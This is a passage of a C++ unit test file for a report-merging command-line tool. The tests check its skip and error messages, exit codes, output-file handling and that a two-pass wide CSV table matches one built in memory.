  test::WriteAll(dir / "a.txt", Fixture("win7.txt"));
  fs::create_directory(dir.Path() / "empty");
  // A good report beside an empty folder: the folder is named, the report merged, and the
  // closing line counts the folder as skipped, as it said; in every mode.
  for (const std::vector<std::string>& mode :
       {std::vector<std::string>{}, {"--long"}, {"--json"}, {"--latest"}, {"--html", dir / "fleet.html"}}) {
    std::vector<std::string> args = mode;
    args.insert(args.end(), {dir / "a.txt", dir / "empty"});
    EXPECT_EQ(test::Run(args, out, err), 1) << err;
    const std::string closing = mode.size() == 1 && mode[0] == "--latest"
                                    ? "corvale-merge: 1 report merged, 1 skipped, 0 refused, 0 older left out\n"
                                    : "corvale-merge: 1 report merged, 1 skipped, 0 refused\n";
    EXPECT_EQ(err, "corvale-merge: " + (dir / "empty") + ": no *.txt report in this folder; skipped\n" + closing);
    if (mode.empty()) {
      EXPECT_EQ(Csv(out).size(), 2u);
    }
  }
  EXPECT_EQ(test::Run({dir / "a.txt"}, out, err), 0);
  EXPECT_EQ(err, "corvale-merge: 1 report merged, 0 skipped, 0 refused\n");
  // The long table, written as it goes, still leaves yesterday's file when nothing is merged.
  test::WriteAll(dir / "facts.csv", "yesterday\r\n");
  test::WriteAll(dir / "junk.txt", "junk\r\n");
  EXPECT_EQ(test::Run({"--long", "-o", dir / "facts.csv", dir / "junk.txt"}, out, err), 2);
  EXPECT_NE(err.find("no report merged; "), std::string::npos) << err;
  EXPECT_EQ(test::ReadAll(dir / "facts.csv"), "yesterday\r\n");
  EXPECT_EQ(test::Run({"--long", dir / "junk.txt", dir / "empty"}, out, err), 2);
  EXPECT_EQ(out, "") << "a header without rows";
}

}  // namespace

namespace {

// The wide table of the fixtures in one pass, every row kept in memory.
std::string OnePassTable() {
  merge::Table table;
  for (const auto& path : test::Fixtures()) {
    std::string raw, text, why;
    std::int64_t mtime = 0;
    bool tooLarge = false;
    EXPECT_TRUE(merge::ReadRegularFile(path.c_str(), merge::kMaxReportBytes, raw, mtime, why, tooLarge)) << why;
    merge::ConvertToUtf8(raw, merge::Codepage::Windows1252, text);
    merge::ReportError error;
    EXPECT_EQ(table.AddReport(merge::NameOf(path.filename()), merge::FormatUtc(mtime), text, error),
              merge::Table::Added::Yes) << path;
  }
  test::StringOut out;
  EXPECT_TRUE(table.WriteCsv(out, true));
  return out.text;
}

}  // namespace

// The command makes the wide table in two passes (columns, then rows): the table is the same
// as one made with every row in memory. A report that names a fact the first pass did not see
// (it changed between the passes) gives no row.
TEST(WideTable, TwoPassesGiveTheTableOfOne) {
  std::string out, err;
  ASSERT_EQ(test::Run({MERGE_FIXTURES}, out, err), 0) << err;
  EXPECT_EQ(out, OnePassTable());

  merge::Table table;
  merge::ReportError error;
  std::string machine;
  const std::string good = Fixture("win7.txt");
  ASSERT_EQ(table.AddColumns(good, error, machine), merge::Table::Added::Yes);
  EXPECT_EQ(machine, "VM");
  std::string rows;
  table.AppendHeader(rows, {});
  const std::size_t header = rows.size();
  const std::string changed = Replace(good, "\t Revision", "\t New : 1\r\n\t Revision");
  EXPECT_EQ(table.AppendRow(rows, "a.txt", "2026-12-17T10:22:00Z", changed, {}, error),
            merge::Table::Row::NewColumn);
  EXPECT_EQ(rows.size(), header);
  EXPECT_EQ(table.AppendRow(rows, "a.txt", "2026-12-17T10:22:00Z", good, {}, error), merge::Table::Row::Written);
  EXPECT_EQ(Csv(rows).size(), 2u);
}
